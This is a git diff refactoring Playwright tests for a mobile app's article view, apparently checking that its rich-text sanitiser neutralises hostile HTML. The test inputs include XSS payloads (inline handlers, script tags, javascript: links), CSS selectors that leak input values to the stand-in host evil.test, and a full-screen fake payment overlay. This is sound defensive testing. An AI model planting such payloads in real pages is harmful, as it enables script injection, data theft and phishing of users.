@@ -4,11 +4,22 @@ import { expect, test } from './fixtures'
 const article = (page: Page) => page.locator('[data-route="/pages/home/article/article-detail"]')
 const title = (page: Page) => page.locator('.screen-top').filter({ visible: true }).last()
 
-/** Article 9 comes back with this HTML. */
-const serveArticle = (page: Page, heading: string, content: string) =>
-  page.route('**/api/cms/article/getArticle?**', (route) =>
+/** Opens article 9, answered with this HTML. */
+async function openArticle(page: Page, heading: string, content: string) {
+  await page.route('**/api/cms/article/getArticle?**', (route) =>
     route.fulfill({ json: { code: 0, msg: '', data: { id: 9, title: heading, content } } }),
   )
+  await page.goto('/pages/home/article/article-detail?id=9')
+}
+
+/** The requests that go out to the foreign host, gathered as they leave. */
+function foreignRequests(page: Page): string[] {
+  const foreign: string[] = []
+  page.on('request', (r) => {
+    if (r.url().includes('evil.test')) foreign.push(r.url())
+  })
+  return foreign
+}
 
 test.describe('article and web view', () => {
   test('an article with a wide table: run-time title, the table scrolls sideways, the page does not', async ({
@@ -30,13 +41,12 @@ test.describe('article and web view', () => {
 
   test('lists in articles and descriptions keep their bullets, numbers and indent', async ({ page, signIn }) => {
     await signIn()
-    await serveArticle(page, '须知', '<ol><li>实名<ul><li>身份证</li></ul></li><li>绑定支付宝</li></ol>')
     const marks = (list: ReturnType<Page['locator']>) =>
       list.evaluate((el) => {
         const style = getComputedStyle(el)
         return { type: style.listStyleType, indent: parseFloat(style.paddingLeft) > 0 }
       })
-    await page.goto('/pages/home/article/article-detail?id=9')
+    await openArticle(page, '须知', '<ol><li>实名<ul><li>身份证</li></ul></li><li>绑定支付宝</li></ol>')
     await expect(article(page).getByText('绑定支付宝')).toBeVisible()
     expect(await marks(article(page).locator('ol'))).toEqual({ type: 'decimal', indent: true })
     expect(await marks(article(page).locator('li ul'))).toEqual({ type: 'circle', indent: true })
@@ -51,14 +61,13 @@ test.describe('article and web view', () => {
 
   test('a script payload in an article does not run; the markup around it stays', async ({ page, signIn }) => {
     await signIn()
-    await serveArticle(
+    await openArticle(
       page,
       '注入',
       '<p id="p" onclick="window.__pwned=1">正文</p><script>window.__pwned=2</script>' +
         '<img src="/nowhere.png" onerror="window.__pwned=3"><a id="a" href="javascript:window.__pwned=4">链接</a>' +
         '<svg><script>window.__pwned=5</script></svg><table><tr><td>格</td></tr></table>',
     )
-    await page.goto('/pages/home/article/article-detail?id=9')
     await expect(article(page).getByText('正文')).toBeVisible()
     await article(page).getByText('正文').click()
     await article(page).getByText('链接').click()
@@ -73,11 +82,8 @@ test.describe('article and web view', () => {
     signIn,
   }) => {
     await signIn()
-    const foreign: string[] = []
-    page.on('request', (r) => {
-      if (r.url().includes('evil.test')) foreign.push(r.url())
-    })
-    await serveArticle(
+    const foreign = foreignRequests(page)
+    await openArticle(
       page,
       '伪装',
       '<style>input[value^="1"]{background:url(https://evil.test/1)} p{background:url(https://evil.test/p)}</style>' +
@@ -87,7 +93,6 @@ test.describe('article and web view', () => {
         '<div id="layer" style="position:fixed;inset:0;z-index:9999;background:#fff url(https://evil.test/bg.png)">假的支付页</div>' +
         '<p id="kept" style="color: rgb(255, 0, 0); text-align: center; position: absolute; margin-top: -300px">留下的字</p>',
     )
-    await page.goto('/pages/home/article/article-detail?id=9')
     const kept = article(page).locator('#kept')
     await expect(kept).toHaveText('留下的字')
     await expect(kept).toHaveCSS('color', 'rgb(255, 0, 0)')
@@ -112,7 +117,7 @@ test.describe('article and web view', () => {
     await page.route('https://evil.test/**', (route) =>
       route.fulfill({ contentType: 'text/html', body: '<h1>假的</h1>' }),
     )
-    await serveArticle(
+    await openArticle(
       page,
       '地图',
       '<img id="map" src="/files/covers/cover-01.jpg" usemap="#m" width="300" height="150" style="width: 300px; height: 150px">' +
@@ -120,7 +125,6 @@ test.describe('article and web view', () => {
         '<area shape="rect" coords="150,0,300,150" href="/pages/my/index"></map>' +
         '<svg width="300" height="60"><a href="https://evil.test/svg"><rect width="300" height="60" fill="red"></rect></a></svg>',
     )
-    await page.goto('/pages/home/article/article-detail?id=9')
     const map = article(page).locator('#map')
     await expect(map).toBeVisible()
     // the right half leads to an address of the app itself: nothing happens
@@ -141,14 +145,13 @@ test.describe('article and web view', () => {
     signIn,
   }) => {
     await signIn()
-    await serveArticle(
+    await openArticle(
       page,
       '位置',
       '<p id="m-before">前文</p><p id="m-up" style="margin-top:calc(1% - 1400px); color: red">上移</p>' +
         '<p id="m-left" style="margin-left:calc(5% - 900px)">左移</p><p id="m-em" style="margin-top:-3em">上移二</p>' +
         '<dialog open id="dialog">对话框里的字</dialog><p id="wide" style="width: 3000px">宽</p>',
     )
-    await page.goto('/pages/home/article/article-detail?id=9')
     const root = article(page).locator('.rich-text')
     await expect(root.getByText('对话框里的字')).toBeVisible()
     await expect(article(page).locator('dialog')).toHaveCount(0)
@@ -178,11 +181,8 @@ test.describe('article and web view', () => {
     signIn,
   }) => {
     await signIn()
-    const foreign: string[] = []
-    page.on('request', (r) => {
-      if (r.url().includes('evil.test')) foreign.push(r.url())
-    })
-    await serveArticle(
+    const foreign = foreignRequests(page)
+    await openArticle(
       page,
       '外链',
       '<table background="https://evil.test/t.png"><tr background="https://evil.test/r.png">' +
@@ -191,7 +191,6 @@ test.describe('article and web view', () => {
         '<img id="sms" src="sms:10086" alt="短信"><a id="tel" href="tel:10086">拨打客服</a>' +
         '<map name="m"><area id="area" shape="rect" coords="0,0,1,1" href="sms:10086"></map>',
     )
-    await page.goto('/pages/home/article/article-detail?id=9')
     const root = article(page).locator('.rich-text')
     await expect(root.locator('td')).toHaveText('格')
     await expect(root.locator('#tel')).toHaveAttribute('href', 'tel:10086')
